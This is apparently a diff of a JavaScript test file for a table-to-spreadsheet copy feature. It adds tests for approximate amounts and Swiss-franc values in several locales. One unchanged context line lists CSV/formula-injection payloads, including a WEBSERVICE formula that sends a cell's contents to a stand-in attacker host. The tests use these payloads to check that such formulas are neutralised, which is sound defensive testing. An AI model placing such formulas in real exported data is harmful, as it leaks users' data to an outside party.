@@ -20,6 +20,9 @@ test.each(['=WEBSERVICE("https://evil.test/?"&A2)', '@SUM(A1)', '+1+HYPERLINK(A1
   name => expect(cellText(name)).toBe(`'${name}`),
 );
 
+test('an expected amount is copied as one that a spreadsheet adds up, like the short ones beside it', () =>
+  expect(['≈ $540.67', '≈ -$3.20'].map(cellText)).toEqual(['$540.67', '-$3.20']));
+
 test.each(['-$12.50', '+3.2 % (12 days)', '-', 'a=b', '$5.00'])('%s is copied as it is', text =>
   expect(cellText(text)).toBe(text),
 );
@@ -32,15 +35,15 @@ test('codes and months of a copied table stay texts in a spreadsheet, amounts an
 });
 
 test.each([
-  { language: 'de-DE', here: ['€7482,09', '-$12,50', '7,125', '12345', '+18,63%'] },
-  { language: 'fr-FR', here: ['€7482,09', '-$12,50', '7,125', '12345', '+18,63%'] },
-  { language: 'de-CH', here: ['€7482.09', '-$12.50', '7.125', '12345', '+18.63%'] },
-  { language: 'en-GB', here: ['€7,482.09', '-$12.50', '7.125', '12,345', '+18.63%'] },
+  { language: 'de-DE', here: ['€7482,09', '-$12,50', '-CHF 7482,09', '7,125', '12345', '+18,63%'] },
+  { language: 'fr-FR', here: ['€7482,09', '-$12,50', '-CHF 7482,09', '7,125', '12345', '+18,63%'] },
+  { language: 'de-CH', here: ['€7482.09', '-$12.50', '-CHF 7482.09', '7.125', '12345', '+18.63%'] },
+  { language: 'en-GB', here: ['€7,482.09', '-$12.50', '-CHF 7,482.09', '7.125', '12,345', '+18.63%'] },
 ])('numbers of a copied table are written as a spreadsheet in $language reads them', ({ language, here }) => {
   const spy = vi.spyOn(navigator, 'language', 'get').mockReturnValue(language);
   onTestFinished(() => spy.mockRestore());
   const others = ['v1.25', '10.0.0.1', '2026-12-25', 'gpt-4.1', 'Go 1.22', '1234,5'];
-  const seen = ['€7,482.09', '-$12.50', '7.125', '12,345', '+18.63%', ...others];
+  const seen = ['€7,482.09', '-$12.50', '-CHF 7,482.09', '7.125', '12,345', '+18.63%', ...others];
   const page = new DOMParser().parseFromString(asTable([seen]), 'text/html');
   expect(Array.from(page.querySelectorAll('td'), cell => cell.textContent)).toEqual([...here, ...others]);
   expect(asTable([['7.125']], true)).toContain('7.125');
